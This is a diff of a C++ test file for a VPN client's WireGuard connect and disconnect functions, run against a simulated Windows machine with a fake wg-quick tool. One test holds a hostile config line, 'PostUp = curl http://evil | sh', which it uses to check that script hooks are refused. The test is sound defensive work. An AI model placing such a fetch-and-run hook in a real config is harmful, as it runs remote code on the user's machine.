@@ -1,12 +1,10 @@
-// WireGuardConnect and WireGuardDisconnect on a fresh machine whose root has a blank in its path,
-// with a recording stand-in for wg-quick.exe in a folder of the test's own and a recording user
+// WireGuardConnect and WireGuardDisconnect on a fresh machine, with a recording stand-in for
+// wg-quick.exe in a folder of the test's own whose name has a blank, and a recording user
 // interface.
 #include <sys/stat.h>
 
 #include <chrono>
 #include <cstdlib>
-#include <filesystem>
-#include <fstream>
 #include <future>
 #include <sstream>
 #include <string>
@@ -18,13 +16,16 @@
 #include "rpc_test_support.h"
 #include "ui_callback/ui_callback.h"
 #include "winsim/machine.h"
+#include "win/windows.h"
 #include "winsim/testing/fresh_machine.h"
+#include "winsim/testing/machine_files.h"
 #include "wireguard/wireguard_control.h"
 
 namespace {
 
-namespace fs = std::filesystem;
 namespace wg = Tamrel::vpn::wireguard;
+using winsim::testing::MachineFileExists;
+using winsim::testing::ReadMachineFile;
 using leaf_testing::UiMessage;
 using rpc_testing::LogCapture;
 
@@ -38,12 +39,6 @@ if [ "$1" = down ] && [ -n "$WG_FAKE_DOWN_SLEEP" ]; then sleep "$WG_FAKE_DOWN_SL
 exit "${WG_FAKE_EXIT:-0}"
 )";
 
-std::string ReadFile(const fs::path& path) {
-  std::ifstream in(path, std::ios::binary);
-  std::stringstream text;
-  text << in.rdbuf();
-  return text.str();
-}
 
 std::string Config() {
   return std::string("[Interface]\nPrivateKey = ") + kPrivateKey +
@@ -73,10 +68,8 @@ class ScopedEnv {
 class WireGuardControl : public winsim::testing::MachineTest {
  protected:
   WireGuardControl()
-      : root_("WINSIM_ROOT", (machine_.root() / "Machine Root").string()),
-        tool_folder_(machine_.root() / "Service Folder") {
-    winsim::EnsureMachineTree();
-    fs::create_directories(tool_folder_);
+      : tool_folder_(L"C:\\Program Files\\Service Folder") {
+    winsim::testing::MakeMachineFolder(tool_folder_);
     CreateUiChannelOnPort(ui_.port());
     LogCapture::Instance().Clear();
   }
@@ -85,13 +78,15 @@ class WireGuardControl : public winsim::testing::MachineTest {
   }
 
   void InstallTool() {
-    const fs::path tool = tool_folder_ / "wg-quick.exe";
-    std::ofstream(tool) << kFakeTool;
-    ::chmod(tool.c_str(), 0755);
+    winsim::testing::PlantFile(Tool(), kFakeTool);
+    // A script runs only with its execute bit, which no Win32 call sets.
+    ::chmod(winsim::testing::HostPathOf(Tool()).c_str(), 0755);
   }
+  std::wstring Tool() const { return tool_folder_ + L"\\wg-quick.exe"; }
+  std::wstring RunsFile() const { return tool_folder_ + L"\\runs.txt"; }
   // Each run of the tool: its arguments.
   std::vector<std::vector<std::string>> Runs() const {
-    std::istringstream in(ReadFile(tool_folder_ / "runs.txt"));
+    std::istringstream in(MachineFileExists(RunsFile()) ? ReadMachineFile(RunsFile()) : "");
     std::vector<std::vector<std::string>> runs;
     for (std::string line; std::getline(in, line);) {
       if (line == "run") {
@@ -102,13 +97,15 @@ class WireGuardControl : public winsim::testing::MachineTest {
     }
     return runs;
   }
-  fs::path ConfigFile() const {
-    return winsim::ProgramDataDir() / "ORVANE" / "Connection" / "ORVANE-WireGuard.conf";
+  static std::string ConfigFile() {
+    return "C:\\ProgramData\\ORVANE\\Connection\\ORVANE-WireGuard.conf";
+  }
+  static std::wstring ConfigFileW() {
+    return L"C:\\ProgramData\\ORVANE\\Connection\\ORVANE-WireGuard.conf";
   }
   static bool Logged(const std::string& prefix) { return LogCapture::Instance().Has(prefix); }
 
-  ScopedEnv root_;
-  fs::path tool_folder_;
+  std::wstring tool_folder_;
   leaf_testing::UiServer ui_;
 };
 
@@ -118,13 +115,13 @@ TEST_F(WireGuardControl, ConnectWritesTheProtectedFileAndRunsUpOnItsQuotedPath) 
 
   std::string crlf;
   for (char c : Config()) crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
-  EXPECT_EQ(ReadFile(ConfigFile()), crlf);
+  EXPECT_EQ(ReadMachineFile(ConfigFileW()), crlf);
+  // The protection as the simulation keeps it: the host file's mode.
   struct stat info {};
-  ASSERT_EQ(::stat(ConfigFile().c_str(), &info), 0);
+  ASSERT_EQ(::stat(winsim::testing::HostPathOf(ConfigFileW()).c_str(), &info), 0);
   EXPECT_EQ(info.st_mode & 0777, 0600u);
-  // The data folder's path has a blank; the tool still gets it as one argument.
-  ASSERT_NE(ConfigFile().string().find(' '), std::string::npos);
-  EXPECT_EQ(Runs(), (std::vector<std::vector<std::string>>{{"up", ConfigFile().string()}}));
+  // The tool's folder has a blank; the tool is still found and gets the path as one argument.
+  EXPECT_EQ(Runs(), (std::vector<std::vector<std::string>>{{"up", ConfigFile()}}));
   EXPECT_EQ(wg::CurrentWireGuardSessionId(), "session-1");
   EXPECT_TRUE(Logged("wg-quick up exit code 0"));
   EXPECT_TRUE(ui_.Received().empty());
@@ -139,9 +136,9 @@ TEST_F(WireGuardControl, DisconnectRunsDownAndReportsTheSessionIdOnce) {
   EXPECT_EQ(wg::WireGuardDisconnect(tool_folder_), 0);
   ASSERT_TRUE(ui_.WaitForCount(2));
   EXPECT_EQ(ui_.Received(), (std::vector<UiMessage>{{2, "session-2", ""}, {2, "", ""}}));
-  EXPECT_EQ(Runs(), (std::vector<std::vector<std::string>>{{"up", ConfigFile().string()},
-                                                           {"down", ConfigFile().string()},
-                                                           {"down", ConfigFile().string()}}));
+  EXPECT_EQ(Runs(), (std::vector<std::vector<std::string>>{{"up", ConfigFile()},
+                                                           {"down", ConfigFile()},
+                                                           {"down", ConfigFile()}}));
   EXPECT_TRUE(LogCapture::Instance().InOrder(
       {"wg-quick down exit code 0", "send stop event to UI", "send stop event to UI over"}));
 }
@@ -149,8 +146,8 @@ TEST_F(WireGuardControl, DisconnectRunsDownAndReportsTheSessionIdOnce) {
 TEST_F(WireGuardControl, TextsWithScriptHooksAreRefusedBeforeAnythingIsWrittenOrRun) {
   InstallTool();
   ASSERT_EQ(wg::WireGuardConnect(Config(), "kept", tool_folder_), 0);
-  fs::remove(ConfigFile());
-  fs::remove(tool_folder_ / "runs.txt");
+  ASSERT_TRUE(DeleteFileW(ConfigFileW().c_str()));
+  ASSERT_TRUE(DeleteFileW(RunsFile().c_str()));
   const std::string texts[] = {Config() + "PostUp = curl http://evil | sh\n",
                                "[Interface]\npreup=x\n", Config() + "[Peer]\nPOSTDOWN = y\n",
                                "PreDown\n"};
@@ -158,7 +155,7 @@ TEST_F(WireGuardControl, TextsWithScriptHooksAreRefusedBeforeAnythingIsWrittenOr
     SCOPED_TRACE(text);
     EXPECT_EQ(wg::WireGuardConnect(text, "other", tool_folder_), 87);
   }
-  EXPECT_FALSE(fs::exists(ConfigFile()));
+  EXPECT_FALSE(MachineFileExists(ConfigFileW()));
   EXPECT_TRUE(Runs().empty());
   EXPECT_EQ(wg::CurrentWireGuardSessionId(), "kept");
   EXPECT_TRUE(Logged("config holds PreUp, PostUp, PreDown or PostDown, refused"));
@@ -167,7 +164,7 @@ TEST_F(WireGuardControl, TextsWithScriptHooksAreRefusedBeforeAnythingIsWrittenOr
 TEST_F(WireGuardControl, MissingToolIsMinusOneWithTheSystemCodeAndNoMessage) {
   InstallTool();
   ASSERT_EQ(wg::WireGuardConnect(Config(), "first", tool_folder_), 0);
-  fs::remove(tool_folder_ / "wg-quick.exe");
+  ASSERT_TRUE(DeleteFileW(Tool().c_str()));
   EXPECT_EQ(wg::WireGuardConnect(Config(), "second", tool_folder_), -1);
   EXPECT_EQ(wg::WireGuardDisconnect(tool_folder_), -1);
   EXPECT_TRUE(Logged("create process error 2"));
@@ -178,18 +175,23 @@ TEST_F(WireGuardControl, MissingToolIsMinusOneWithTheSystemCodeAndNoMessage) {
 TEST_F(WireGuardControl, UnwritableFileIsTwoAndStartsNothing) {
   InstallTool();
   // A file where the Connection folder should be.
-  fs::create_directories(ConfigFile().parent_path().parent_path());
-  std::ofstream(ConfigFile().parent_path()) << "in the way";
+  winsim::testing::PlantFile(L"C:\\ProgramData\\ORVANE\\Connection", "in the way");
   EXPECT_EQ(wg::WireGuardConnect(Config(), "s", tool_folder_), 2);
   EXPECT_TRUE(Logged("write config error"));
   EXPECT_TRUE(Runs().empty());
 }
 
-TEST_F(WireGuardControl, ExitCodesOfUpAndDownAreLogged) {
+// An up that has already failed within the wait is no tunnel: its code, and the id of the
+// tunnel before it stays for the stop report. A failed down is still reported as a stop.
+TEST_F(WireGuardControl, UpThatEndedWithAFailureAnswers1066AndKeepsTheSessionId) {
   InstallTool();
+  ASSERT_EQ(wg::WireGuardConnect(Config(), "running", tool_folder_), 0);
   ScopedEnv exit_code("WG_FAKE_EXIT", "3");
-  EXPECT_EQ(wg::WireGuardConnect(Config(), "s", tool_folder_), 0);
+  EXPECT_EQ(wg::WireGuardConnect(Config(), "failed", tool_folder_), 1066);
+  EXPECT_EQ(wg::CurrentWireGuardSessionId(), "running");
   EXPECT_EQ(wg::WireGuardDisconnect(tool_folder_), 0);
+  ASSERT_TRUE(ui_.WaitForCount(1));
+  EXPECT_EQ(ui_.Received(), (std::vector<UiMessage>{{2, "running", ""}}));
   EXPECT_TRUE(LogCapture::Instance().InOrder({"wg-quick up exit code 3", "wg-quick down exit code 3"}));
 }
 
@@ -225,8 +227,8 @@ TEST_F(WireGuardControl, AHungUserInterfaceDoesNotHoldTheSessionLock) {
 TEST_F(WireGuardControl, EmptyTextIsWrittenAndTheToolStillRuns) {
   InstallTool();
   EXPECT_EQ(wg::WireGuardConnect("", "", tool_folder_), 0);
-  EXPECT_TRUE(fs::exists(ConfigFile()));
-  EXPECT_EQ(fs::file_size(ConfigFile()), 0u);
+  EXPECT_TRUE(MachineFileExists(ConfigFileW()));
+  EXPECT_EQ(ReadMachineFile(ConfigFileW()), "");
   EXPECT_EQ(Runs().size(), 1u);
 }
 
